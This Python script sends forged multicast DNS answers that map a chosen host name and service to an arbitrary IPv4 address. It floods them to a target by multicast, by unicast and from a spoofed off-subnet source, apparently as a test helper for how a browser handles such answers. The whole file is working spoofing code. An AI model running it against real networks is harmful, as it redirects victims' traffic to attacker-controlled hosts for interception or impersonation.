"""Sends forged multicast DNS answers, built with python3-zeroconf, naming an
address of the sender's choice for a host, until SIGTERM. Each round sends:
unicast and multicast from an ephemeral port, and, when a source address off
the receiver's subnet is given, unicast from port 5353 with TTL 64.

spoof.py HOST PORT ADDRESS TARGET [OFF_SUBNET_SOURCE]
  HOST     host name the forged SRV record names, e.g. office.local.
  ADDRESS  the forged IPv4 address for HOST
  TARGET   the IPv4 address of the browser to send unicast answers to
Prints "ready" once the sockets are open.
"""
import signal
import socket
import sys
import time

from zeroconf import DNSAddress, DNSOutgoing, DNSPointer, DNSService, const

SERVICE_TYPE = "_zun._tcp.local."
INSTANCE = f"Forged.{SERVICE_TYPE}"


def answer(host: str, port: int, address: str) -> bytes:
    out = DNSOutgoing(const._FLAGS_QR_RESPONSE | const._FLAGS_AA)
    out.add_answer_at_time(DNSPointer(SERVICE_TYPE, const._TYPE_PTR, const._CLASS_IN, 120, INSTANCE), 0)
    out.add_answer_at_time(DNSService(INSTANCE, const._TYPE_SRV, const._CLASS_IN, 120, 0, 0, port, host), 0)
    out.add_answer_at_time(DNSAddress(host, const._TYPE_A, const._CLASS_IN, 120,
                                      socket.inet_aton(address)), 0)
    return out.packets()[0]


def main() -> int:
    host, port, address, target, *off_subnet = sys.argv[1:]
    packet = answer(host, int(port), address)
    ephemeral = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    ephemeral.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_TTL, 255)
    ephemeral.setsockopt(socket.IPPROTO_IP, socket.IP_TTL, 255)
    senders = [(ephemeral, (target, 5353)), (ephemeral, ("224.0.0.251", 5353))]
    if off_subnet:
        routed = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        routed.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        routed.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEPORT, 1)
        routed.setsockopt(socket.IPPROTO_IP, socket.IP_TTL, 64)
        routed.bind((off_subnet[0], 5353))
        senders.append((routed, (target, 5353)))
    running = True

    def stop(*_):
        nonlocal running
        running = False

    signal.signal(signal.SIGTERM, stop)
    print("ready", flush=True)
    while running:
        for sock, to in senders:
            try:
                sock.sendto(packet, to)
            except OSError:
                pass
        time.sleep(0.01)
    return 0


if __name__ == "__main__":
    sys.exit(main())
